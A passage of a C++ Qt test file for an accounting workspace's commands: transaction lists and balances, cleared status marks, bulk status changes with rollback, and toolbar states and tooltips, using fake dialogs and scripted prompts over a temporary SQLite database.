// Scenario tests of the workspace's commands over a small database: the
// transaction list and balance, the cleared marks, both toolbars with their
// Alt keys, the child dialogs and their events, and the CSV export. The real
// workspace runs offscreen; every prompt and dialog is scripted, and the
// other subsystems' windows are small fakes registered for each test.

#include <QtTest>

#include <QAction>
#include <QComboBox>
#include <QDateEdit>
#include <QDir>
#include <QFile>
#include <QGroupBox>
#include <QLineEdit>
#include <QMenu>
#include <QProcess>
#include <QPushButton>
#include <QStandardPaths>
#include <QToolBar>
#include <QToolButton>
#include <QToolTip>
#include <cerrno>
#include <cstring>
#include <memory>
#include <optional>

#include "core/AppReferences.h"
#include "core/Connection.h"
#include "core/DatabaseSchema.h"
#include "core/ErrorReporter.h"
#include "core/Settings.h"
#include "core/SharedConnection.h"
#include "core/cLogger.h"
#include "platform/Currency.h"
#include "platform/Database.h"
#include "platform/FlexGrid.h"
#include "platform/MsgBoxStyle.h"
#include "platform/ReplacementFile.h"
#include "platform/Twips.h"
#include "reports/frmFilterAccRec.h"
#include "services/ServiceWindows.h"
#include "support/BeforeFirstBox.h"
#include "support/FakeCloseDate.h"
#include "support/FakeLedgerSheet.h"
#include "support/FileSizeLimit.h"
#include "support/GridProbe.h"
#include "support/ScriptedPrompts.h"
#include "support/TestApp.h"
#include "support/WorkspaceFixture.h"
#include "workspace/AppWindows.h"
#include "workspace/frmParent.h"

namespace {

// Every dialog made through the factory, by design name, in order.
QStringList& made()
{
    // The function-local list is shared by the fakes that append to it and outlives each test, so
    // init() empties it. Tests compare its size to prove how many windows a command made,
    // including windows that were made without a prompt being scripted for them.
    static QStringList list;
    return list;
}

// A deposit or check dialog that records how the workspace set it up.
template <class Api>
class FakeEntryDialog : public Api {
public:
    // The name given here is also the design name the tests pass to expectDialog(), so both must
    // be the same text. The this-> is required: Api is a template parameter, and without it the
    // compiler would not look for setObjectName() in that base.
    explicit FakeEntryDialog(const char* name)
    {
        this->setObjectName(QString::fromLatin1(name));
        made() << this->objectName();
    }
    void AddNew(long ClientID, const QString& ClientName, const QString& FileNo) override
    {
        // The two texts go through a single arg() call, which fills both places in one pass. A
        // client name that happened to hold "%3" would therefore stay as it is instead of taking
        // in the file number.
        calls << QStringLiteral("AddNew(%1,%2,%3)").arg(ClientID).arg(ClientName, FileNo);
    }
    void EditRecord(long TransID, long ClientID) override
    {
        calls << QStringLiteral("EditRecord(%1,%2)").arg(TransID).arg(ClientID);
    }
    // Kept per dialog, unlike made(), so a scripted dialog step can cast the dialog it receives
    // and compare exactly the set-up calls that this one window got, with their arguments and in
    // their order.
    QStringList calls;
};

class FakeDeposit : public FakeEntryDialog<DepositApi> {
public:
    FakeDeposit() : FakeEntryDialog("frmDeposit") {}
};

class FakeCheck : public FakeEntryDialog<CheckApi> {
public:
    FakeCheck() : FakeEntryDialog("frmCheck") {}
};

// The deposit and check dialogs made as fakes while the object lives.
struct FakeEntryFactories {
    // Both registrations end with this struct, so a test has to keep the object in a local
    // variable for as long as its commands may open a deposit or check. The local is declared
    // before openWorkspace() in the tests that use it.
    ServiceWindows::ScopedFactory<DepositApi> deposit{[] { return std::make_unique<FakeDeposit>(); }};
    ServiceWindows::ScopedFactory<CheckApi> check{[] { return std::make_unique<FakeCheck>(); }};
};

class FakeClientMaster : public ClientMasterApi {
public:
    FakeClientMaster() { setObjectName(QStringLiteral("frmClientMaster")); made() << objectName(); }
    void AddNEw() override { calls << QStringLiteral("AddNEw"); }
    void SetClientRecordset(const QString& SqlString, long ClientID) override
    {
        // The SQL text is recorded letter for letter. The leading blank in the expected
        // "SetClientRecordset( Where Active = 1,0)" is therefore part of what the workspace
        // passes, and trimming it there would fail the test of a saved client.
        calls << QStringLiteral("SetClientRecordset(%1,%2)").arg(SqlString).arg(ClientID);
    }
    void EditRecord(long ClientID) override { calls << QStringLiteral("EditRecord(%1)").arg(ClientID); }
    QStringList calls;
};

class FakeSearch : public SearchApi {
public:
    FakeSearch() { setObjectName(QStringLiteral("frmSearch")); made() << objectName(); }
    void SetupSearchBy(long Owner) override { calls << QStringLiteral("SetupSearchBy(%1)").arg(Owner); }
    void PressShowAll() override { calls << QStringLiteral("PressShowAll"); }
    // The pointer is just noted for parentForm(); it neither changes the widget's Qt parent nor
    // takes ownership. The search test reads it to tell a search that reports back to the
    // workspace from one that does not.
    void setParentForm(QWidget* ParentForm) override { m_parent = ParentForm; }
    QWidget* parentForm() const override { return m_parent; }
    QStringList calls;

private:
    // Starts as null, so a search for which the workspace sets no parent reads the same as one
    // that was given null. The transaction toolbar's search is expected to be in that state.
    QWidget* m_parent = nullptr;
};

class FakeReportFilter : public ReportFilterApi {
public:
    // The log is static because the Print command is checked after it has returned, with no
    // scripted dialog step that would receive the filter object. It survives the object and must
    // be emptied for each test, which init() does.
    static QStringList& log()
    {
        static QStringList list;
        return list;
    }
    void setClientReportType(long t) override { log() << QStringLiteral("ClientReportType=%1").arg(t); }
    // These two setters leave no trace in the log, so the print test's exact list of four entries
    // does not depend on whether the workspace calls them.
    void setFileNoFilter(bool) override {}
    void setFileNoString(const QString&) override {}
    void setClientType(const QString& t) override { log() << QStringLiteral("ClientType=") + t; }
    void setPrintDate(const QDate& d) override { log() << QStringLiteral("PrintDate=") + d.toString(Qt::ISODate); }
    // The flag is formatted as a number, so printing shows up as "ShowReport(1)" and a call with
    // false would show as "ShowReport(0)".
    void ShowReport(bool PrintIt) override { log() << QStringLiteral("ShowReport(%1)").arg(PrintIt); }
};

// A reader of RFC 4180 text: fields in double quotes may hold commas, line
// ends and doubled quotes.
QList<QStringList> readCsv(const QString& text)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    // quoted is true between an opening quote and its closing one. fieldStarted remembers that the
    // current field has received a character or a quote, which lets the end of the text tell an
    // unfinished last line from nothing at all after the last line end.
    bool quoted = false, fieldStarted = false;
    for (int i = 0; i < text.size(); ++i) {
        const QChar c = text.at(i);
        if (quoted) {
            if (c == u'"') {
                // Inside quotes a quote followed by another stands for one quote. For "a""b" the
                // first inner quote sees the second, adds a single quote and steps over its
                // partner, giving a"b; a quote followed by anything else closes the field.
                if (i + 1 < text.size() && text.at(i + 1) == u'"') {
                    field += u'"';
                    ++i;
                } else {
                    quoted = false;
                }
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
            fieldStarted = true;
        } else if (c == u',') {
            row << field;
            field.clear();
            // A comma at the very end still yields its empty last field although this flag is now
            // false: the row is no longer empty, and that alone makes the final check add it. "a,"
            // thus reads as two fields, "a" and "".
            fieldStarted = false;
        } else if (c == u'\r' && i + 1 < text.size() && text.at(i + 1) == u'\n') {
            // Outside quotes a row ends at a carriage return and line feed together. Either one
            // alone falls through to the last branch and becomes field text, so an export with
            // bare line feeds would read back as one long row and fail the row count.
            row << field;
            rows << row;
            row.clear();
            field.clear();
            fieldStarted = false;
            ++i;
        } else {
            field += c;
            fieldStarted = true;
        }
    }
    // Adds a last line that has no line end. Text that ends with a carriage return and line feed
    // arrives here with an empty row and no started field, so no blank extra row appears: a
    // heading and three entries read as exactly four rows.
    if (fieldStarted || !row.isEmpty()) {
        row << field;
        rows << row;
    }
    return rows;
}

} // namespace

// QtTest runs the private slots as tests: init() and cleanup() surround every one, also every row
// of a _data slot, and each test builds its own database before it opens the workspace. QObject
// has to stay the first base, as moc requires. Tests script the expected prompts first, run a
// command, then use verifyDone() and the recorded prompts to prove that these and no others
// appeared. The client and transaction ids are shared members that makeDatabase() sets.
class tst_frmParentCommands : public QObject, protected WorkspaceFixture {
    Q_OBJECT

    qint64 m_alice = 0, m_bob = 0, m_carol = 0, m_dave = 0;
    // Held in an optional so that the registration can begin in init() and end in cleanup(),
    // rather than last as long as the test object itself.
    std::optional<ServiceWindows::ScopedFactory<LedgerSheetApi>> m_ledgerSheet;

    // Opens the workspace on carol and exports her rows through the toolbar,
    // answering the save dialog and the success message; bytes gets the file.
    void exportCarol(QByteArray& bytes)
    {
        // A failing QVERIFY returns from this helper alone, not from the test that called it, and
        // leaves bytes untouched. Callers therefore look at QTest::currentTestFailed() before they
        // compare the bytes.
        ScriptedPrompts prompts;
        openWorkspace();
        m_w->dbMaster->setRow(rowOfClient(m_carol));
        const QString path = m_app->file(QStringLiteral("carol.csv"));
        // Both answers are queued before the button command, because the command opens the save
        // dialog and the message while it runs and does not return until they are answered.
        prompts.expectSaveFile(FileDialogResult::chosen(path));
        prompts.expectMsgBoxContaining(QStringLiteral("Data Exported Successfully at:"), Vb::No);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
        QVERIFY(prompts.verifyDone());
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        bytes = file.readAll();
    }
    // Transaction ids as the database gave them. Tests find a row by its id through rowOfTrans(),
    // since the row number changes with each sort and reload.
    qint64 m_aliceDeposit = 0, m_alice99 = 0, m_alice100 = 0, m_bob200 = 0;

    static qint64 addClient(Database& d, const QString& name, const QString& fileNo, bool active,
                            const QVariant& closed = QVariant())
    {
        // The client starts with a blank in Cleared even when its transactions say otherwise, so a
        // "*" seen later has been put there by the workspace. Without a closing date the default
        // QVariant stores NULL, which is what an open client looks like.
        d.execute(QStringLiteral("INSERT INTO Client (FName, FileNo, Attorney, Active, DateOpened, DateClosed, "
                                 "Cleared) VALUES (?, ?, 'Smith', ?, ?, ?, ' ')"),
                  {name, fileNo, active, QDate(2020, 1, 1), closed});
        // Has to be read before another insert on the same connection, since it reports the latest
        // one.
        return d.lastInsertId();
    }

    static qint64 addTrans(Database& d, qint64 client, const QDate& date, const QVariant& chkNo, const QString& payTo,
                           const char* debit, const char* deposit, const QString& status,
                           const QString& details = QStringLiteral("details"))
    {
        // FileNo and CName are the same fixed texts for every client's rows, so an export of
        // carol's transactions shows "alice Brown" in its CName column. A null payTo is stored as
        // NULL, while an empty but non-null one is stored as text. The amounts must be texts that
        // Currency::parse accepts, such as "250.5" or "-20.5", because its result is dereferenced
        // at once.
        d.execute(QStringLiteral("INSERT INTO Trans (ClientID, TransDate, ChkNo, FileNo, CName, PayTo, Details, "
                                 "Debit, Deposit, Status) VALUES (?, ?, ?, 'F-1', 'alice Brown', ?, ?, ?, ?, ?)"),
                  {client, date, chkNo, payTo.isNull() ? QVariant() : QVariant(payTo), details,
                   QVariant::fromValue(*Currency::parse(QString::fromLatin1(debit))),
                   QVariant::fromValue(*Currency::parse(QString::fromLatin1(deposit))), status});
        return d.lastInsertId();
    }

    // alice: a deposit and checks "99" and "100" (same day, one not cleared,
    // with a payee holding quotes and a comma); Bob: one check; carol:
    // nothing; Dave: archived, with a closing date and a deposit.
    void makeDatabase(bool withArchived = true)
    {
        DatabaseSchema::createStartingDatabase(m_dbPath);
        auto d = Database::open(m_dbPath);
        m_alice = addClient(*d, QStringLiteral("alice Brown"), QStringLiteral("F-1"), true);
        m_bob = addClient(*d, QStringLiteral("Bob O'Brien"), QStringLiteral("F-2"), true);
        m_carol = addClient(*d, QStringLiteral("carol White"), QStringLiteral("F-3"), true);
        // Without Dave the Archived view has no clients at all, which is how the empty-list cases
        // are made. m_dave is then not set and may still hold an id from an earlier test, so such
        // a case must not use it.
        if (withArchived) {
            m_dave = addClient(*d, QStringLiteral("Dave Archer"), QStringLiteral("44"), false, QDate(2020, 6, 30));
            addTrans(*d, m_dave, QDate(2019, 6, 1), QVariant(), QString(), "0", "100", QStringLiteral("C"));
        }
        // Check "99" is entered before the earlier-dated deposit on purpose: entry order is 99,
        // deposit, 100, while the list shows deposit, 100, 99. The export and the list can
        // therefore not be mistaken for each other.
        m_alice99 = addTrans(*d, m_alice, QDate(2021, 2, 1), QStringLiteral("99"), QStringLiteral("Court"), "10",
                             "0", QStringLiteral("C"), QStringLiteral("filing"));
        m_aliceDeposit = addTrans(*d, m_alice, QDate(2021, 1, 2), QVariant(), QString(), "0", "1000",
                                  QStringLiteral("C"), QStringLiteral("Retainer"));
        // This payee and these details hold quotes and commas, the characters a CSV field must
        // protect. As alice's one row that is not cleared, it also decides her "*" marker and
        // which question Deactivate asks.
        m_alice100 = addTrans(*d, m_alice, QDate(2021, 2, 1), QStringLiteral("100"),
                              QStringLiteral("Smith \"Jr\", Esq."), "250.5", "0", QStringLiteral("NC"),
                              QStringLiteral("fee, final"));
        m_bob200 = addTrans(*d, m_bob, QDate(2022, 2, 1), QStringLiteral("200"), QStringLiteral("Clerk"), "12.5", "0",
                            QStringLiteral("NC"));
    }


    QString status(qint64 transId)
    {
        // Reads the stored value rather than the grid's cell, so a test can tell a change that was
        // written from one that is just displayed.
        return db().scalar(QStringLiteral("SELECT Status FROM Trans WHERE TransID = ?"), {transId}).toString();
    }
    // Serves for whole numbers of any kind, not just counts: several tests read the Active flag
    // with it, where 1 is an active client and 0 an archived one.
    qint64 count(const QString& sql, const QVariantList& params = {}) { return db().scalar(sql, params).toLongLong(); }

    // A press and release on a cell of dbTran at `dx` pixels from its left
    // edge, through the grid's own mouse handling.
    void clickTranCell(int row, int col, int dx = -1)
    {
        // The cell's rectangle is in the grid's coordinates, while the click goes to the viewport
        // that receives the mouse, so the point is mapped between the two. A negative dx means the
        // middle of the cell; with dx 3 the click lands three pixels from its left edge. A cell
        // without any visible area fails the test here instead of clicking somewhere else.
        FlexGrid& g = *m_w->dbTran;
        const QRect r = g.cellRect(row, col);
        QVERIFY(!r.isEmpty());
        const QPoint p(dx < 0 ? r.center().x() : r.left() + dx, r.center().y());
        QWidget* target = g.viewport();
        QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, target->mapFrom(&g, p));
    }

    void altKey(int key, Qt::KeyboardModifiers extra = Qt::NoModifier)
    {
        // The key goes to the client grid as if the user had been working there, so a command has
        // to answer from the grid and not just from its own button. extra adds further modifiers
        // to Alt, which the workspace is expected to refuse.
        QTest::keyClick(m_w->dbMaster, Qt::Key(key), Qt::AltModifier | extra);
    }

private Q_SLOTS:
    // Points the standard writable folders at test locations, so that running the tests does not
    // touch the settings or data of the user's own account.
    void initTestCase() { QStandardPaths::setTestModeEnabled(true); }

    void init()
    {
        // Both lists are static and would otherwise carry entries over from the previous test, or
        // from the previous row of the same test, and spoil the exact counts.
        made().clear();
        FakeReportFilter::log().clear();
        // Registered for every test and before the workspace is set up, because any test may open
        // the ledger. This fake does not add itself to made(), which the Alt key test allows for.
        m_ledgerSheet.emplace([] { return std::make_unique<FakeLedgerSheet>(); });
        setUpWorkspace();
    }

    void cleanup()
    {
        // The reverse order of init(): the workspace goes first, so the ledger factory is still
        // registered for as long as a workspace exists.
        tearDownWorkspace();
        m_ledgerSheet.reset();
    }

    // --- transaction list and balance ---------------------------------------------------

    void listOrderFormatsAndBalances()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        FlexGrid& t = *m_w->dbTran;
        // By date, then check number as text: the deposit, "100", "99".
        QCOMPARE(GridProbe::columnTexts(t, 1), (QStringList{QString::number(m_aliceDeposit), QString::number(m_alice100),
                                                 QString::number(m_alice99)}));
        // Both checks bear the same date, so the number decides, and as text "100" comes before
        // "99" because '1' sorts before '9'. A numeric sort would swap them.
        QCOMPARE(GridProbe::columnTexts(t, 4), (QStringList{"", "100", "99"}));
        QCOMPARE(GridProbe::columnTexts(t, 9), (QStringList{"0.00", "250.50", "10.00"}));
        QCOMPARE(GridProbe::columnTexts(t, 10), (QStringList{"1000.00", "0.00", "0.00"}));
        QCOMPARE(GridProbe::columnTexts(t, 7), (QStringList{"", "Smith \"Jr\", Esq.", "Court"}));
        QCOMPARE(GridProbe::columnTexts(t, 11), (QStringList{"C", "NC", "C"}));
        // 1000.00 - 250.50 - 10.00 = 739.50. The check that is not cleared counts in the balance
        // like the others.
        QCOMPARE(m_w->txtBalance->text(), QStringLiteral("$739.50"));
        QCOMPARE(cleared(m_alice), QStringLiteral("*"));

        // Setting the row is enough to load the other client's list, as a click or an arrow key
        // would. For Bob the sole entry is a debit of 12.50, and the minus sign is expected after
        // the dollar sign.
        m_w->dbMaster->setRow(rowOfClient(m_bob));
        QCOMPARE(m_w->txtBalance->text(), QStringLiteral("$-12.50"));
        m_w->dbMaster->setRow(rowOfClient(m_carol));
        QCOMPARE(m_w->txtBalance->text(), QStringLiteral("$0.00"));
        // An empty list keeps its heading and one blank row, so rows() is 2 and not 1. Code that
        // treats row 1 as an entry must first find out whether the list has any.
        QCOMPARE(t.rows(), 2);
        QCOMPARE(prompts.records().size(), 0);
    }

    void aListThatCannotBeReadLeavesNoOtherClientsRows()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        QCOMPARE(m_w->dbTran->rows(), 4); // alice's three rows
        // Renaming the table makes the next read fail while the workspace is already showing
        // alice's rows, which is the state that could leave them standing under Bob's name.
        db().execute(QStringLiteral("ALTER TABLE Trans RENAME TO TransAway"));
        // One box for one failure: the read's, with its reason.
        prompts.expectMsgBoxContaining(QStringLiteral("fParent.SetTranDB line No:30"), Vb::OK);
        m_w->dbMaster->setRow(rowOfClient(m_bob));
        FlexGrid& t = *m_w->dbTran;
        QCOMPARE(t.rows(), 2);
        // Each cell of the remaining row must be blank, hidden columns included, since a
        // transaction id left in one of them could still be picked up by a later command.
        for (int c = 0; c < t.cols(); ++c)
            QCOMPARE(t.textMatrix(1, c), QString());
        QCOMPARE(m_w->txtBalance->text(), QString());
        // 0 stands for no client's rows being shown. After a failed read it must not name Bob,
        // whose rows were not read, nor alice, whose rows are gone.
        QCOMPARE(m_w->shownTransactionsClientID(), qint64(0));
        QVERIFY(prompts.verifyDone());
    }

    // The book damaged under the program (the transactions' page overwritten,
    // as by a failing disk): picking another client says once that the
    // book is damaged, and nothing else; its list goes blank.
    void aBookDamagedUnderTheProgramIsSaidOnceAtAClick()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        const qint64 root =
            db().scalar(QStringLiteral("SELECT rootpage FROM sqlite_master WHERE name = 'Trans'")).toLongLong();
        const qint64 pageSize = db().scalar(QStringLiteral("PRAGMA page_size")).toLongLong();
        // Page 1 holds the file header and the schema table; overwriting that would break more
        // than the transactions. 512 bytes is the smallest page SQLite allows, so a lower figure
        // would mean that the question itself failed.
        QVERIFY(root > 1 && pageSize >= 512);
        {
            // Pages are numbered from 1, hence root - 1: with 4096-byte pages, root page 5 starts
            // at byte 16384. The block closes the file, and so flushes the writes, before the
            // workspace reads the database again.
            QFile file(m_dbPath);
            QVERIFY(file.open(QIODevice::ReadWrite));
            QVERIFY(file.seek((root - 1) * pageSize));
            QCOMPARE(file.write(QByteArray(pageSize, '\xa5')), pageSize);
            // The file change counter moves, so no page is taken from the cache.
            QVERIFY(file.seek(24));
            // SQLite keeps the counter as four bytes with the highest first, so index 3 is the
            // lowest. Raising it without a carry is enough, because a connection drops its cached
            // pages whenever the value differs from the one it saw last; even 255 turning into 0
            // counts as different.
            QByteArray counter = file.read(4);
            counter[3] = char(counter.at(3) + 1);
            QVERIFY(file.seek(24));
            QCOMPARE(file.write(counter), qint64(4));
        }
        prompts.expectMsgBox(Module1::DamagedDatabaseMessage(Module1::Options.DatabasePath), Vb::OK)
            .withStyle(Vb::OKOnly | Vb::Critical);
        // records() counts prompts that were shown, not those that were scripted, so the number
        // taken here does not include the box expected above. The comparison after the click then
        // allows exactly one.
        const qsizetype before = prompts.records().size();
        m_w->dbMaster->setRow(rowOfClient(m_bob));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(prompts.records().size(), before + 1);
        QCOMPARE(m_w->shownTransactionsClientID(), qint64(0));
    }

    // --- cleared and not-cleared marks ------------------------------------------------------

    void statusComboWritesTheChoiceAndTheMarker()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        FlexGrid& t = *m_w->dbTran;
        // A release over the Status cell of "100" (NC) shows the combo there.
        const int row = rowOfTrans(m_alice100);
        // Goes through the grid's real mouse handling, because it is the release over the Status
        // column that places the combo.
        clickTranCell(row, 11);
        QVERIFY(m_w->CboClear->isVisible());
        QCOMPARE(m_w->CboClear->currentText(), QStringLiteral("NC"));
        // The combo's own position is relative to its parent, so the cell's corner is converted to
        // framDetail's coordinates before the two are compared. One pixel either way is allowed
        // for borders and rounding.
        const QPoint cell = t.mapTo(static_cast<QWidget*>(m_w->framDetail), t.cellRect(row, 11).topLeft());
        QVERIFY(std::abs(m_w->CboClear->x() - cell.x()) <= 1);
        QVERIFY(std::abs(m_w->CboClear->y() - cell.y()) <= 1);
        QCOMPARE(status(m_alice100), QStringLiteral("NC")); // showing writes nothing

        // Choosing "C": written, the marker is a blank, the list reloaded.
        m_w->CboClear->setCurrentIndex(0);
        emit m_w->CboClear->activated(0);
        QCOMPARE(status(m_alice100), QStringLiteral("C"));
        // With check "100" cleared, alice has no entry left that is not cleared, and the marker
        // drops from "*" to a blank. A single "NC" row is enough to bring it back, as the next
        // step shows.
        QCOMPARE(cleared(m_alice), QStringLiteral(" "));
        QVERIFY(!m_w->CboClear->isVisible());
        QCOMPARE(t.textMatrix(rowOfTrans(m_alice100), 11), QStringLiteral("C"));

        // And back to "NC": the marker follows.
        clickTranCell(rowOfTrans(m_alice99), 11);
        m_w->CboClear->setCurrentIndex(1);
        emit m_w->CboClear->activated(1);
        QCOMPARE(status(m_alice99), QStringLiteral("NC"));
        QCOMPARE(cleared(m_alice), QStringLiteral("*"));

        // A release elsewhere hides it; none opens on an empty list's row.
        clickTranCell(1, 11);
        clickTranCell(1, 8);
        QVERIFY(!m_w->CboClear->isVisible());
        // carol's list has just its blank row. A click there must neither open the combo nor set a
        // tick, or the next status command would have a row without a transaction behind it.
        m_w->dbMaster->setRow(rowOfClient(m_carol));
        clickTranCell(1, 11);
        QVERIFY(!m_w->CboClear->isVisible());
        clickTranCell(1, 3, 3);
        QVERIFY(!m_w->isTicked(1));
        QCOMPARE(prompts.records().size(), 0);
    }

    void tickedRowsChangeTogether()
    {
        makeDatabase();
        auto d = Database::open(m_dbPath);
        // Added through a separate connection before the workspace opens, so it is part of the
        // first load. It gives alice four rows: three to tick and one, check "99", to leave alone.
        const qint64 extra = addTrans(*d, m_alice, QDate(2021, 3, 1), QStringLiteral("101"), QStringLiteral("X"), "1",
                                      "0", QStringLiteral("C"));
        d.reset();
        ScriptedPrompts prompts;
        openWorkspace();
        FlexGrid& t = *m_w->dbTran;
        QCOMPARE(t.rows(), 5);
        // Ticks sit in the first 500 twips of the grid: the Date cell's box.
        const int box = Twips::toPixels(400) - t.cellRect(1, 3).left() + t.contentsRect().left();
        // The lower bound of 1 matters because clickTranCell() takes a negative offset to mean the
        // middle of the cell, which could lie beyond the tick zone and toggle nothing.
        for (qint64 id : {m_aliceDeposit, m_alice100, extra})
            clickTranCell(rowOfTrans(id), 3, std::max(1, box));
        QVERIFY(m_w->isTicked(rowOfTrans(m_aliceDeposit)));
        QVERIFY(m_w->isTicked(rowOfTrans(extra)));
        QVERIFY(!m_w->isTicked(rowOfTrans(m_alice99)));
        // Far into the Date cell: no toggle.
        clickTranCell(rowOfTrans(m_alice99), 3, Twips::toPixels(900));
        QVERIFY(!m_w->isTicked(rowOfTrans(m_alice99)));
        // A second toggle takes a tick away; a third puts it back.
        clickTranCell(rowOfTrans(extra), 3, std::max(1, box));
        QVERIFY(!m_w->isTicked(rowOfTrans(extra)));
        clickTranCell(rowOfTrans(extra), 3, std::max(1, box));

        QMenu* menu = m_w->tlbTransButton("STATUS")->menu();
        QVERIFY(menu);
        // Triggers the menu's own action, found by its object name, so the link from the menu to
        // the command is covered as well as the command.
        menu->findChild<QAction*>(QStringLiteral("STATUS_NC"))->trigger();
        QCOMPARE(status(m_aliceDeposit), QStringLiteral("NC"));
        QCOMPARE(status(m_alice100), QStringLiteral("NC"));
        QCOMPARE(status(extra), QStringLiteral("NC"));
        // The row without a tick keeps "C" although it belongs to the same client, so the change
        // goes by the ticks and not by the client. Bob's check was "NC" from the start and shows
        // that nothing else was rewritten as "C".
        QCOMPARE(status(m_alice99), QStringLiteral("C"));
        QCOMPARE(status(m_bob200), QStringLiteral("NC"));
        // The reload after the change also takes the ticks away, so running the command a second
        // time cannot change the same rows again by accident.
        for (int r = 1; r < t.rows(); ++r)
            QVERIFY(!m_w->isTicked(r));
        QCOMPARE(cleared(m_alice), QStringLiteral("*"));

        // Nothing ticked: nothing written, the marker and list still follow.
        db().execute(QStringLiteral("UPDATE Trans SET Status = 'C' WHERE ClientID = ?"), {m_alice});
        m_w->tlbTrans_ButtonMenuClick(QStringLiteral("status_c"));
        QCOMPARE(cleared(m_alice), QStringLiteral(" "));
        QCOMPARE(GridProbe::columnTexts(t, 11), (QStringList{"C", "C", "C", "C"}));
        QCOMPARE(prompts.records().size(), 0);
    }

    void aBulkChangeLandsWholeOrNotAtAll()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        // The second row's update is refused by the database.
        db().execute(QStringLiteral("CREATE TRIGGER refuse BEFORE UPDATE ON Trans WHEN OLD.TransID = %1 "
                                    "BEGIN SELECT RAISE(ABORT, 'refused'); END")
                         .arg(m_alice99));
        // The ticks are set as pictures straight into the Date cells, in place of clicks, since
        // this test is about the writing and not the mouse.
        for (qint64 id : {m_aliceDeposit, m_alice99, m_alice100})
            m_w->dbTran->setCellPictureAt(rowOfTrans(id), 3, m_w->checkedPicture());
        prompts.expectMsgBoxContaining(QStringLiteral("fParent.ChangeCheckedStatus line No:30"), Vb::OK);
        m_w->ChangeCheckedStatus(QStringLiteral("NC"));
        // The deposit's own update is not refused, yet it must still read "C". SQLite's ABORT
        // undoes just the statement that failed, so the other rows stay unchanged only if the
        // whole loop runs in one transaction that is rolled back. Check "100" was "NC" before and
        // proves nothing by itself.
        QCOMPARE(status(m_aliceDeposit), QStringLiteral("C"));
        QCOMPARE(status(m_alice99), QStringLiteral("C"));
        QCOMPARE(status(m_alice100), QStringLiteral("NC"));
        QVERIFY(!m_w->isTicked(1)); // reloaded all the same
        QVERIFY(prompts.verifyDone());
    }

    // --- toolbars -----------------------------------------------------------------------

    void clientToolbarByView_data()
    {
        QTest::addColumn<int>("view");
        // A state lists just what the view sets. The Archived row leaves AfterDeactivate out for
        // that reason, so the test makes no claim about it there.
        QTest::addColumn<QString>("states");     // key=1 shown, key=0 hidden (what the view sets)
        QTest::addColumn<QString>("deactivate"); // its caption
        QTest::newRow("Active") << 0 << "Add=1 AfterNew=1 Deactivate=1 AfterDeactivate=1 Delete=0" << "Deactivate";
        // In this view the Deactivate button serves for restoring: it keeps its key and changes
        // its caption, and Delete appears beside it. Commands are therefore still sent under the
        // key "Deactivate" when an archived client is activated.
        QTest::newRow("Archived") << 1 << "Add=0 AfterNew=0 Deactivate=1 Delete=1 AfterDelete=1" << "Restore";
        QTest::newRow("All") << 2 << "Add=1 AfterNew=1 Deactivate=0 AfterDeactivate=0 Delete=0 AfterDelete=0"
                             << "Deactivate";
    }

    void clientToolbarByView()
    {
        QFETCH(int, view);
        QFETCH(QString, states);
        QFETCH(QString, deactivate);
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        chooseView(view);
        // Each piece such as "Delete=0" is cut at the equals sign: the part before it is the
        // button's key, and the part after it is compared with "1". The piece itself becomes the
        // failure text, which tells which button was wrong.
        for (const QString& state : states.split(u' ')) {
            const QString key = state.section(u'=', 0, 0);
            QVERIFY2(m_w->tblClientButton(key)->isVisible() == (state.section(u'=', 1) == QLatin1String("1")),
                     qPrintable(state));
        }
        // The others are always shown, and enabled while the list has rows.
        for (const char* key : {"Edit", "AfterEdit", "Search", "AfterSearch", "Ledger", "AfterLedger", "CheckUpdate",
                                "Close"})
            QVERIFY2(m_w->tblClientButton(QString::fromLatin1(key))->isVisible(), key);
        for (const char* key : {"Edit", "Search", "Ledger", "CheckUpdate", "Close"})
            QVERIFY2(m_w->tblClientButton(QString::fromLatin1(key))->isEnabled(), key);
        QCOMPARE(m_w->tblClientButton("Deactivate")->text(), deactivate);
        // The tip stays the same in all three views, even while the caption reads "Restore".
        QCOMPARE(m_w->tblClientButton("Deactivate")->toolTip(), QStringLiteral("Deactivate Client"));
        // In the All view this holds because the list opens on alice, who is active. With an
        // archived client current the same toolbar is off, which the Alt key tests rely on.
        QVERIFY(m_w->tlbTrans->isEnabled());
        QCOMPARE(prompts.records().size(), 0);
    }

    void toolTipsOfTheButtons_data()
    {
        QTest::addColumn<bool>("client"); // tblClient, else tlbTrans
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("tip"); // "" : none shows
        QTest::newRow("Edit") << true << "Edit" << "Edit Client";
        // Qt falls back to the text of an action that has no tip of its own, so showing nothing
        // here takes a deliberate step in the workspace. Dropping that step would make the caption
        // pop up as a tip.
        QTest::newRow("Ledger") << true << "Ledger" << "";
        QTest::newRow("Deposit") << false << "Deposit" << "Deposit amount";
        QTest::newRow("Export") << false << "Export" << "";
        QTest::newRow("STATUS") << false << "STATUS" << "";
    }

    void toolTipsOfTheButtons()
    {
        QFETCH(bool, client);
        QFETCH(QString, key);
        QFETCH(QString, tip);
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        QToolBar* bar = client ? m_w->tblClient : m_w->tlbTrans;
        QAction* action = client ? m_w->tblClientButton(key) : m_w->tlbTransButton(key);
        // The toolbar creates this widget for the action, and it is the widget, not the action,
        // that receives help events.
        QWidget* button = bar->widgetForAction(action);
        QVERIFY(button);
        QToolTip::hideText();
        const QPoint at(2, 2);
        // The event is sent directly, which avoids moving a pointer and waiting for the tooltip
        // delay. It needs the same point twice, in the button's coordinates and on the screen.
        QHelpEvent event(QEvent::ToolTip, at, button->mapToGlobal(at));
        QApplication::sendEvent(button, &event);
        QCOMPARE(QToolTip::text(), tip);
        QToolTip::hideText();
    }

    // --- Alt keys -------------------------------------------------------------------------

    void altKeyRunsItsCommandOnce_data()
    {
        QTest::addColumn<int>("key");
        QTest::addColumn<QString>("dialog");  // the dialog it opens, or ""
